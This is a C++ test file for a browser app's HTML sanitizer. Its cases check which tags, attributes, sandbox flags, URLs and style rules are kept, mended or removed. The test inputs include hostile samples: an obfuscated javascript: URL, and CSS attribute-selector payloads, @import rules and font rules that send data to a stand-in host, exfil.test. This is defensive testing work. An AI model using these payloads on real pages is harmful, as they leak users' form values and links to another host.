// The page policy in the browser: what the security script keeps, mends and
// removes, case by case.

#include "web/WebTestSupport.h"

#include "WebKit/WKWebView.h"

#include <gtest/gtest.h>

#include <optional>

namespace sanitizer_policy {

using webtest::WebFixture;

class SanitizerPolicyTest : public WebFixture {};

TEST_F(SanitizerPolicyTest, KeepsMendsAndRemovesAsThePolicySays) {
    struct Case {
        const char* what;
        std::string html;
        std::string expected;
    };
    const std::string sandbox = "allow-presentation allow-downloads";
    const std::vector<Case> cases = {
        {"script and handler go, text stays",
         "<p onclick=\"x()\">a<script>alert(1)</script>b</p><blink>kept</blink>",
         "<p>ab</p><blink>kept</blink>"},
        {"srcdoc goes", "<iframe srcdoc=\"<b>x</b>\" sandbox=\"\"></iframe>",
         "<iframe sandbox=\"\"></iframe>"},
        {"foreign iframe gets the default sandbox", "<iframe src=\"https://example.test/\"></iframe>",
         "<iframe src=\"https://example.test/\" sandbox=\"" + sandbox + "\"></iframe>"},
        {"foreign iframe's own sandbox is replaced",
         "<iframe src=\"https://example.test/\" sandbox=\"allow-top-navigation\"></iframe>",
         "<iframe src=\"https://example.test/\" sandbox=\"" + sandbox + "\"></iframe>"},
        {"a same-origin frame's own sandbox never opens, sends, raises dialogs, moves the page or keeps the "
         "origin beside scripts",
         "<iframe src=\"/x\" sandbox=\"allow-scripts allow-same-origin allow-popups allow-forms "
         "allow-top-navigation allow-modals\"></iframe><iframe src=\"/y\" "
         "sandbox=\"allow-same-origin\"></iframe>",
         "<iframe src=\"/x\" sandbox=\"allow-scripts\"></iframe><iframe src=\"/y\" "
         "sandbox=\"allow-same-origin\"></iframe>"},
        {"iframe values outside their lists go",
         "<iframe sandbox=\"\" frameborder=\"2\" scrolling=\"AUTO\" allow=\"camera\"></iframe>",
         "<iframe sandbox=\"\" scrolling=\"AUTO\"></iframe>"},
        {"video controlsList nodownload stays", "<video controlsList=\"nodownload\"></video>",
         "<video controlslist=\"nodownload\"></video>"},
        {"video controlsList other goes", "<video controlsList=\"nofullscreen\"></video>", "<video></video>"},
        {"embed becomes a PDF that must match", "<embed type=\"text/html\" src=\"https://example.test/a\">",
         "<embed type=\"application/pdf\" src=\"https://example.test/a\" typemustmatch=\"true\">"},
        {"dialog open only empty", "<dialog open=\"\">a</dialog><dialog open=\"x\">b</dialog>",
         "<dialog open=\"\">a</dialog><dialog>b</dialog>"},
        {"page spacing in px stays", "<div kqpage-spacing=\"12px\">a</div>",
         "<div kqpage-spacing=\"12px\">a</div>"},
        {"meta never refreshes or sets anything",
         "<meta http-equiv=\"set-cookie\" content=\"a=b\"><meta http-equiv=\"refresh\" content=\"0\">"
         "<meta http-equiv=\"Refresh\" content=\"0;url=https://x.test\">",
         "<meta><meta content=\"0\"><meta>"},
        {"mixed-case rule names apply", "<div formLinkName=\"a b\" appLinkName=\"Orders_1\">a</div>",
         "<div applinkname=\"Orders_1\">a</div>"},
        {"global rules", "<video autoplay=\"yes\" muted=\"\"></video><p accesskey=\"a;\">p</p>",
         "<video muted=\"\"></video><p>p</p>"},
        {"blank targets get rel", "<a href=\"https://x.test/\" target=\"_blank\">x</a>",
         "<a href=\"https://x.test/\" target=\"_blank\" rel=\"noopener noreferrer\">x</a>"},
        {"script URLs go, the private image scheme stays",
         "<a href=\" jav&#x09;ascript:alert(1)\">x</a><img src=\"plexora-image://files.test/a.png\">",
         "<a>x</a><img src=\"plexora-image://files.test/a.png\">"},
        {"a link loads a stylesheet only",
         "<link rel=\"prefetch\" href=\"https://x.test/a\"><link rel=\"preload\" as=\"script\" "
         "href=\"https://x.test/b.js\"><link rel=\"stylesheet\" href=\"https://x.test/s.css\">",
         "<link rel=\"prefetch\"><link rel=\"preload\"><link rel=\"stylesheet\" "
         "href=\"https://x.test/s.css\">"},
        {"a leading style stays", "<style>p{color:red}</style><p>x</p>",
         "<style>p { color: red; }</style><p>x</p>"},
        {"a style sheet's selectors report nothing to another host",
         "<style>input[value^=\"a\"]{background:url(http://exfil.test/a)} "
         "a[href^=\"mailto:j\"]{color:red;background-image:\\75 rl(http://exfil.test/j)} "
         "p{background-image:url(\"data:image/png;base64,AA\")}</style>",
         "<style>input[value^=\"a\"] { background-position: initial; background-size: initial; "
         "background-repeat: initial; background-attachment: initial; background-origin: initial; "
         "background-clip: initial; background-color: initial; }\na[href^=\"mailto:j\"] { color: red; }\n"
         "p { background-image: url(\"data:image/png;base64,AA\"); }</style>"},
        {"nor do its imports, fonts, image sets or grouped rules",
         "<style>@import url(http://exfil.test/s.css); @import 'http://exfil.test/t.css';"
         "@font-face{font-family:x;src:url(http://exfil.test/f)} "
         "@media screen{b[title]{list-style-image:image-set(\"http://exfil.test/i\" 1x)}}</style>",
         "<style>@font-face { font-family: x; }\n@media screen {b[title] { }}</style>"},
        {"quotes, backslashes and line separators arrive intact",
         "<p title=\"q\">\"a\" \\ b\u2028c\u2029d</p>", "<p title=\"q\">\"a\" \\ b\u2028c\u2029d</p>"},
        {"empty HTML", "", ""},
    };
    for (const auto& c : cases) {
        const auto result = sanitize(c.html);
        ASSERT_TRUE(result.hasValue()) << c.what << ": " << result.error()->localizedDescription();
        EXPECT_EQ(c.expected, result->html()) << c.what;
    }
}

// The app's font server is the one host a kept style sheet loads from: its
// font faces and images stay, another host's go.
TEST_F(SanitizerPolicyTest, AStyleSheetLoadsFromTheFontServerOnly) {
    auto sanitizer = plexora::HtmlSanitizer::make();
    ASSERT_TRUE(sanitize("<p>x</p>", sanitizer).hasValue());
    std::optional<std::string> answer;
    sanitizer->sanitizerWebView()->evaluateJavaScript(
        "pageSanitizer.sanitize('<style>@import url(https://fonts.test/extra.css); @font-face{font-family:k;"
        "src:url(https://fonts.test/r.ttf)} p[title]{background:url(https://fonts.example/a)}</style>', "
        "['https://fonts.test/r.ttf'])",
        [&](Base::Expected<WebKit::JSValue, Base::Error> r) {
            answer = r ? r->stringValue().value_or("not text") : "error";
        });
    ASSERT_TRUE(testsupport::waitFor([&] { return answer.has_value(); }, 300));
    EXPECT_EQ(
        *answer,
        "<style>@import url(https://fonts.test/extra.css);\n@font-face { font-family: k; src: "
        "url(\"https://fonts.test/r.ttf\"); }\np[title] { background-position: initial; background-size: "
        "initial; background-repeat: initial; background-attachment: initial; background-origin: initial; "
        "background-clip: initial; background-color: initial; }</style>");
}

TEST_F(SanitizerPolicyTest, TextThatIsNotUtf8EndsInAnErrorNotAnException) {
    const auto result = sanitize("<p>\xff\xfe broken</p>");
    ASSERT_FALSE(result.hasValue());
    EXPECT_NE(std::string::npos, result.error()->localizedDescription().find("UTF-8"));
}

TEST_F(SanitizerPolicyTest, AMissingOrBrokenSecurityScriptNeverPassesTheHtmlOn) {
    for (const std::string& script :
         {std::string(),
          std::string("window.pageSanitizer = {sanitize: function () "
                      "{ throw new Error('broken'); }};"),
          std::string("window.pageSanitizer = {sanitize: function () { return 7; }};")}) {
        const auto result = sanitize("<p>x</p>", plexora::HtmlSanitizer::makeWithSecurityScript(script));
        EXPECT_FALSE(result.hasValue()) << script;
    }
}

}  // namespace sanitizer_policy
